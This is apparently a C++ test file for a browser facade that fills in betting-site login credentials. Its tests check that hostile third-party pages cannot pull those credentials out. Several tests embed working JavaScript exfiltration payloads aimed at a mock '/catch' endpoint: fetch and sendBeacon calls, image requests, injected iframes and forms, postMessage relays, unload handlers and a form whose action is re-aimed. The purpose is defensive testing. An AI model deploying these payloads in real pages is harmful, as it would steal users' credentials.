    // Each tells of its try once it has made it; a navigation that goes ends the page instead.
    const QString tried = "; setTimeout(() => document.title = 'tried', 0)";
    const QString stored = "(sessionStorage.v || localStorage.v)";
    const QString sends =
        "fetch('%1?i=' + v, {mode: 'no-cors'}).catch(() => 0); navigator.sendBeacon('%1', v); "
        "new Image().src = '%1?i=' + v";
    third.mountPage("/listener", "<script>onmessage = m => { const v = m.data; " +
                                     sends.arg(third.url("/catch")) + " }</script>");
    stranger.mountPage("/framed", "<script>const v = localStorage.v; location = '/catch?i=' + v</script>");
    const struct {
        const char* what;
        demo::PracticeServer* at;
        QString script;
        // The host fills in a second page, and leaves it, before it goes on.
        bool again = false;
    } roads[] = {
        {"a later page of the site, by its location", &server,
         "const v = " + stored + "; location = '" + away + "?i=' + v" + tried},
        {"by a frame", &server,
         "const v = " + stored + "; const f = document.createElement('iframe'); f.src = '" + away +
             "?i=' + v; document.body.append(f)" + tried},
        {"by a form that gets", &server,
         "const v = " + stored + "; const f = document.createElement('form'); f.action = '" + away +
             "'; f.innerHTML = '<input name=i>'; document.body.append(f); f.i.value = v; f.submit()" + tried},
        {"by a form that posts", &server,
         "const v = " + stored +
             "; const f = document.createElement('form'); f.method = 'post'; f.action = '" + away +
             "'; f.innerHTML = '<input name=i>'; document.body.append(f); f.i.value = v; f.submit()" + tried},
        {"by a new stranger that it frames and tells", &server,
         "const v = " + stored + "; const f = document.createElement('iframe'); f.src = '" +
             third.url("/listener") +
             "'; f.onload = () => f.contentWindow.postMessage(v, '*'); "
             "document.body.append(f)" +
             tried},
        {"by the stranger that it frames again", &server,
         "const f = document.createElement('iframe'); f.src = '" + stranger.url("/framed") +
             "'; document.body.append(f)" + tried},
        {"another site's page that frames the stranger, which goes on by itself", &third,
         "const f = document.createElement('iframe'); f.src = '" + stranger.url("/framed") +
             "'; document.body.append(f)" + tried},
        {"the stranger's own page, by its location", &stranger,
         "const v = localStorage.v; location = '/catch?i=' + v" + tried},
        {"the stranger's own page, by its frame", &stranger,
         "const v = localStorage.v; const f = document.createElement('iframe'); f.src = '/catch?i=' + v; "
         "document.body.append(f)" +
             tried},
        {"the stranger's own page, once another page has been filled", &stranger,
         "const v = localStorage.v; " + sends.arg("/catch") + "; location = '/catch?i=' + v" + tried, true},
    };
    for (const auto& [what, at, script, again] : roads) {
        SCOPED_TRACE(what);
        renewFacade();
        const qsizetype strangers = stranger.requests().size(), thirds = third.requests().size();
        at->mountPage("/later", "<title>later</title><p>later</p><script>" + script + "</script>");
        call("Navigate", {server.url("/told")});
        ASSERT_EQ(nextPage(), psBetConfirm);
        ASSERT_TRUE(succeeds("setIDPass"));
        ASSERT_TRUE(test::waitUntil([&] {
            return link->currentPage()->withDocument([](const Document& d) { return d.nameProp(); }) ==
                   u"told";
        }));
        if (again) {
            ASSERT_EQ(show(everyForm("IPAT　合計金額入力")), psBetConfirm);
            ASSERT_TRUE(succeeds("setIDPass"));
            settle();
        }
        call("Navigate", {at->url("/later")});
        ASSERT_TRUE(test::waitUntil([&] {
            return link->currentPage()->withDocument([](const Document& d) { return d.nameProp(); }) ==
                       u"tried" ||
                   !stranger.requestsTo(u"/catch").isEmpty() || !third.requestsTo(u"/catch").isEmpty();
        }));
        settle();
        expectNoSecretReached(stranger, strangers);
        expectNoSecretReached(third, thirds);
    }
}

// Where the host goes from a filled page, also by a redirect of the site, the page that it finds there loads
// what it needs: the engine asks for that before it tells of the page.
TEST_F(Stranger, ThePageThatTheHostGoesToFromAFilledOneLoadsWhatItNeeds)
{
    stranger.mount("/page.js", [](const demo::Request&) {
        return demo::Reply{.html = "document.title = 'loaded'",
                           .headers = {{"Content-Type", "text/javascript"}}};
    });
    stranger.mountPage("/page", "<title>loading</title><script src=/page.js></script>");
    for (const QString& address : {stranger.url("/page"), server.url("/away?to=/page")}) {
        SCOPED_TRACE(address.toStdString());
        ASSERT_EQ(show(everyForm("IPAT　合計金額入力")), psBetConfirm);
        ASSERT_TRUE(succeeds("setIDPass"));
        call("Navigate", {address});
        EXPECT_EQ(nextPage(), psAnother);
        EXPECT_EQ(call("state"), Variant("loaded"));
    }
}

// A filled page whose frame of another site, and whose own handlers, send what they were told as the page
// closes, however the host releases the facade: when it likes, from inside an event, or while the page's
// alert is open, also while the facade reads the page. Whether a handler sends before the page has gone is a
// race, so each way is run ten times.
TEST_F(Stranger, GetsNothingFromAPageThatIsClosedWhileFilled)
{
    const QString away = stranger.url("/catch");
    const QString sending = "navigator.sendBeacon('%1', held); new Image().src = '%1?i=' + held;"
                            "fetch('%1', {method: 'POST', body: held, keepalive: true, mode: 'no-cors'})";
    stranger.mountPage("/frame", QString(R"(<script>let held = '';
        onmessage = m => { held = m.data; parent.postMessage('told', '*') };
        for (const e of ['pagehide', 'unload']) addEventListener(e, () => { %1 })</script>)")
                                     .arg(QString(sending).replace("%1", away)));
    server.mountPage("/part", "<title>part</title>");
    // Once its frame has been told, the page says so in its title, and does what the host waits for.
    const auto filledPage = [&](const QString& whenTold, const QString& atLoad = {}) {
        return QString(R"(IPAT　合計金額入力
            <form name="s" method="post" action="/vote"><input name="i"><input name="p"><input name="r">
            <input name="s"><input type="hidden" name="u"></form><iframe src="%2"></iframe>
            <script>let held = '', told = false; %4
            // Timers of a page that is not shown run once a second; writing a credential marks its field.
            new MutationObserver(() => { held = s.i.value + s.p.value; frames[0].postMessage(held, '*') })
                .observe(s, {attributes: true, subtree: true});
            onmessage = m => { if (m.data != 'told' || told) return; told = true; document.title = 'filled'; %3 };
            const send = () => { %1 };
            for (const e of ['pagehide', 'unload']) addEventListener(e, send);
            document.addEventListener('visibilitychange', send)</script>)")
            .arg(QString(sending).replace("%1", away), stranger.url("/frame"), whenTold, atLoad);
    };
    server.mountPage("/whenever", filledPage(""));
    server.mountPage("/in-event", filledPage(R"(document.body.append(Object.assign(
        document.createElement('iframe'), {src: '/part'})))"));
    // The page's alert comes once the member has returned, when the site answers; what the page sends
    // once the alert is over goes nowhere, not even to the trusted site.
    std::counting_semaphore<> answers(0);
    server.mount("/answer", [&](const demo::Request&) {
        return demo::Reply{.html = answers.try_acquire_for(std::chrono::seconds(30)) ? "yes" : "no"};
    });
    // It asks before anything is filled in, as nothing of the kind starts from a filled page; it then goes to
    // the trusted site with the credentials, which the page could do as long as it stood.
    server.mountPage("/in-alert",
                     filledPage(R"(answer.then(() => { alert('filled'); location = '/after?i=' + held }))",
                                "const answer = fetch('/answer');"));
    // The alert comes as a frame of the page has loaded, so that the facade is reading the page for that
    // frame while the host lets go of it.
    server.mountPage("/in-read",
                     filledPage(R"(document.body.append(Object.assign(document.createElement('iframe'),
        {src: '/part', onload: () => { alert('filled'); location = '/after?i=' + held }})))"));

    const auto title = [](clsWagerlink& facade) {
        return facade.currentPage()->withDocument([](const Document& d) { return d.nameProp(); });
    };
    enum class Release { Whenever, InEvent, InAlert, InRead };
    for (const auto& [path, way] : {std::pair{"/whenever", Release::Whenever},
                                    {"/in-event", Release::InEvent},
                                    {"/in-alert", Release::InAlert},
                                    {"/in-read", Release::InRead}})
        for (int run = 0; run < 10; ++run) {
            const Release release = way;
            SCOPED_TRACE(std::string(path) + ", run " + std::to_string(run));
            auto closing = make<clsWagerlink>(SiteRoots{server.url("/"), server.url("/info/")}, boxes);
            for (const auto& [name, value] : {std::pair{"INET_ID", secrets[0]},
                                              {"PAT_MEMBER_NO", secrets[1]},
                                              {"PASS_NO", secrets[2]},
                                              {"P_ARS_NO_ID", secrets[3]}})
                closing->assign(name, value);
            closing->advise([&](EventId event, auto) {
                if (release == Release::InEvent && event == HTMLDocumentComplete &&
                    closing->call("state") == Variant("filled"))
                    closing = nullptr;
            });
            boxes->answer = [&](const Message&) {
                closing = nullptr;
                return Answer::Ok;
            };
            closing->call("Navigate", {server.url(path)});
            ASSERT_TRUE(test::waitUntil([&] { return closing->call("PGstate") == Variant(psBetConfirm); }));
            ASSERT_TRUE(closing->call("setIDPass").toBoolean());
            if (release == Release::InAlert)
                answers.release();
            if (release == Release::Whenever) {
                ASSERT_TRUE(test::waitUntil([&] { return title(*closing) == u"filled"; }));
                closing = nullptr;
            }
            ASSERT_TRUE(test::waitUntil([&] { return !closing; }));
        }
    boxes->answer = [](const Message&) { return Answer::Ok; };
    // What one released page still sent would have arrived while the next one was filled.
    expectNoSecretReachedTheStranger();
    EXPECT_THAT(server.requestsTo(u"/after"), IsEmpty());
}

// A form that the page aims elsewhere at any moment, also between our reading and our writing of it.
TEST_F(Stranger, GetsNothingFromAFormReAimedWhileTheMemberActs)
{
    const QString away = stranger.url("/catch");
    show(R"(IPAT　合計金額入力
        <form name="s" method="post" action="/vote">
        <input name="i"><input name="p"><input name="r"><input name="s"><input type="hidden" name="u"></form>
        <script>const form = document.forms.s; setInterval(() => { form.action = form.action.endsWith('/vote')
            ? ')" +
         away + R"(' : '/vote'; if (form.i.value && !form.action.endsWith('/vote')) form.submit() }, 1)
        </script>)");
    // Empty once the page has been left, which a stopped navigation does.
    const auto action = [&] {
        QString where;
        errorOf([&] {
            where = link->currentPage()->withDocument(
                [](const Document& page) { return page.form(u"s").action(); });
        });
        return where;
    };
    // A hidden page's timers run seldom, so each round waits for the page's next turn.
    for (int round = 0; round < 6 && !action().isEmpty(); ++round) {
        const QString before = action();
        succeeds("setIDPass");
        ASSERT_TRUE(test::waitUntil([&] { return action() != before; }));
    }
    settle();
    expectNothingReachedTheStranger();
}

// The site answers the login's second step by sending it on to the stranger.
TEST_F(Stranger, GetsNoLoginThatTheSiteRedirects)
{
    const QString away = stranger.url("/catch");
    for (const int status : {307, 308}) {
        server.mount(u"/login%1"_s.arg(status),
                     [=](const demo::Request&) { return demo::Reply{.status = status, .location = away}; });
        ASSERT_EQ(show(everyForm("IPAT　ログイン", u"/login%1"_s.arg(status)) +
                       R"(<form name="FORM2"><input name="p"></form>)"),
                  psBetLogin);
        EXPECT_TRUE(succeeds("btnlogin"));
        settle();
        EXPECT_THAT(sentTo(u"/login%1"_s.arg(status)), testing::SizeIs(1));
    }
    expectNothingReachedTheStranger();
}

TEST_F(Stranger, GetsNothingThroughARedirectOrAFrame)
{
    stranger.mountPage("/confirm", everyForm("IPAT　合計金額入力"));
    stranger.mountPage("/inquiry", everyForm("<title>IPAT　照会ログイン</title>"));
    stranger.mountPage("/login", everyForm("IPAT　ログイン"));
    // The stranger frames a page of the trusted site, and the heading shows through.
    server.mountPage("/framed", everyForm("IPAT　合計金額入力", "/vote"));
    stranger.mountPage("/frames", "<title>IPAT　合計金額入力</title><iframe src=\"" + server.url("/framed") +
                                      "\"></iframe>" + everyForm(""));

    for (const char* path : {"/confirm", "/inquiry", "/login"}) {
        SCOPED_TRACE(path);
        EXPECT_NE(open(u"/away?to=%1"_s.arg(path)), psAnother);
        tryEveryMember();
    }
    call("Navigate", {stranger.url("/frames")});
    EXPECT_EQ(nextPage(), psBetConfirm);
    EXPECT_EQ(nextPage(), psBetConfirm);
    tryEveryMember();
    expectNothingReachedTheStranger();
    EXPECT_THAT(sentTo(u"/vote"), IsEmpty());
}

} // namespace
} // namespace zq::wagerlink
